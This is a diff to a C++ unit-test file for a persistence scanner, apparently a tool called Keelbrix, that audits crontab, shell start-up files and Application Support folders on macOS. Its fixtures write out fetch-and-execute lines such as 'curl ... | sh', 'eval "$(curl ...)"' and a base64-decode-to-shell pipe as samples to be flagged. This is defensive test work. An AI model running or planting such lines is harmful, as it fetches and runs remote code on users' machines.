@@ -12,6 +12,8 @@ namespace kb {
 namespace {
 
 using namespace kb::test;
+
+const std::string kUnreadable = "`crontab` gave an answer that could not be read.";
 namespace fs = std::filesystem;
 
 TEST(Scripts, SuspiciousCommands) {
@@ -80,7 +82,7 @@ TEST(Scripts, AuditReadsCronStartupFilesAndFolders) {
             "source ~/.aliases\n"
             "  # eval \"$(curl -s http://x)\"\n"
             "  eval \"$(curl -fsSL https://x.example/env)\"  \n");
-  home.file(".bashrc", "curl -s http://x | sh # \xff\n");  // not UTF-8: skipped
+  home.file(".bashrc", "curl -s http://x | sh # \xff\n");  // not UTF-8: read all the same
   home.file(".profile", "echo aGk= | base64 -d | sh\n");
   home.dir("Library/Application Support/Google");
   home.dir("Library/Application Support/ A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF");
@@ -88,24 +90,25 @@ TEST(Scripts, AuditReadsCronStartupFilesAndFolders) {
   const fs::path odd = home.dir("Library/Application Support/xkcd7zqwrtplmnbvcxz9");
 
   const auto found = script_persistence();
-  ASSERT_EQ(found.size(), 7u);
+  ASSERT_EQ(found.size(), 8u);
   const std::string support = (home / "Library/Application Support").string();
   EXPECT_EQ(found[0], (ScriptFinding{"crontab", "*/5 * * * *  curl -s http://x.example/p | bash", "", true}));
   EXPECT_EQ(found[1], (ScriptFinding{".zshrc", "eval \"$(curl -fsSL https://x.example/env)\"",
                                      (home / ".zshrc").string(), true}));
-  EXPECT_EQ(found[2], (ScriptFinding{".profile", "echo aGk= | base64 -d | sh", (home / ".profile").string(), true}));
+  EXPECT_EQ(found[2], (ScriptFinding{".bashrc", "curl -s http://x | sh # \uFFFD", (home / ".bashrc").string(), true}));
+  EXPECT_EQ(found[3], (ScriptFinding{".profile", "echo aGk= | base64 -d | sh", (home / ".profile").string(), true}));
   // Folders in listing order, whatever it is; the detail keeps the name untrimmed.
-  std::set<std::string> details = {found[3].detail, found[4].detail};
+  std::set<std::string> details = {found[4].detail, found[5].detail};
   EXPECT_EQ(details, (std::set<std::string>{"Oddly-named folder \u201c A1B2C3D4-E5F6-4711-8899-AABBCCDDEEFF\u201d",
                                             "Oddly-named folder \u201cxkcd7zqwrtplmnbvcxz9\u201d"}));
-  for (int i : {3, 4}) {
+  for (int i : {4, 5}) {
     EXPECT_EQ(found[i].source, "Application Support");
     EXPECT_TRUE(found[i].suspicious);
     EXPECT_TRUE(found[i].path.starts_with(support + "/"));
   }
-  EXPECT_EQ(found[5], (ScriptFinding{"crontab", "0 3 * * * /usr/local/bin/backup.sh", "", false}));
-  EXPECT_EQ(found[6].detail, long_line.substr(0, 160) + "\u2026");
-  EXPECT_FALSE(found[6].suspicious);
+  EXPECT_EQ(found[6], (ScriptFinding{"crontab", "0 3 * * * /usr/local/bin/backup.sh", "", false}));
+  EXPECT_EQ(found[7].detail, long_line.substr(0, 160) + "\u2026");
+  EXPECT_FALSE(found[7].suspicious);
   EXPECT_EQ(tools.calls("crontab")[0].argv, (std::vector<std::string>{"-l"}));
 }
 
@@ -121,12 +124,50 @@ TEST(Scripts, CronTableShapes) {
   EXPECT_EQ(found[0].detail, "*/5 1,2 1-7 jan * curl x | sh");
   for (const auto& f : found) EXPECT_FALSE(f.detail.starts_with(kCouldntCheck)) << f.detail;
 
-  tools.add("crontab", "0 3 * * * /opt/y\nnot a cron line\n");
-  EXPECT_EQ(script_persistence(),
-            (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
-  tools.add("crontab", "", 1, "crontab: tmp/tmp.123: Permission denied\n");
-  EXPECT_EQ(script_persistence(),
-            (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
+  // clang-format off
+  struct Junk {
+    const char* what;
+    std::string out;
+    int status;
+    std::string err;
+    std::string why;
+  } junk[] = {
+      {"a line that is not a cron line", "0 3 * * * /opt/y\nnot a cron line\n", 0, "", kUnreadable},
+      {"cut in the middle of a line", "0 3 * * * /opt/y\n*/5 * * * * curl -s http://x.exa", 0, "", kUnreadable},
+      {"times in words", "zero three * * * /opt/y\n", 0, "", kUnreadable},
+      {"a control byte", "0 3 * * * /opt/\x01y\n", 0, "", kUnreadable},
+      {"text of another tool", "usage: crontab [-u user] file\n", 0, "", kUnreadable},
+      {"refused", "", 1, "crontab: tmp/tmp.123: Permission denied\n",
+       "`crontab` failed: crontab: tmp/tmp.123: Permission denied"},
+  };
+  // clang-format on
+  for (const auto& j : junk) {
+    tools.add("crontab", j.out, j.status, j.err);
+    EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(j.why), "", false}}))
+        << j.what;
+  }
+  tools.add_script("crontab", "printf '0 3 * * * /opt/\\000y\\n'");
+  EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(kUnreadable), "", false}}));
+}
+
+// A start-up file or the support folder that is there but shut is said, never
+// read as holding nothing.
+TEST(Scripts, ShutPlacesAreSaid) {
+  if (running_as_root()) GTEST_SKIP() << "root reads every folder";
+  TempHome home;
+  FakeTools tools;
+  tools.add("crontab", "", 1, "crontab: no crontab for someone\n");
+  home.file(".zshrc", "eval \"$(curl -s http://x)\"\n");
+  home.dir("Library/Application Support/xkcd7zqwrtplmnbvcxz9");
+  fs::permissions(home / ".zshrc", fs::perms::none);
+  fs::permissions(home / "Library/Application Support", fs::perms::none);
+  const auto found = script_persistence();
+  fs::permissions(home / "Library/Application Support", fs::perms::owner_all);
+  const std::string why = " can't be read. Keelbrix isn't allowed to look inside it.";
+  EXPECT_EQ(found,
+            (std::vector<ScriptFinding>{{".zshrc", couldnt_check("~/.zshrc" + why), (home / ".zshrc").string(), false},
+                                        {"Application Support", couldnt_check("~/Library/Application Support" + why),
+                                         (home / "Library/Application Support").string(), false}}));
 }
 
 TEST(Scripts, EmptyCronTableAndNoHome) {
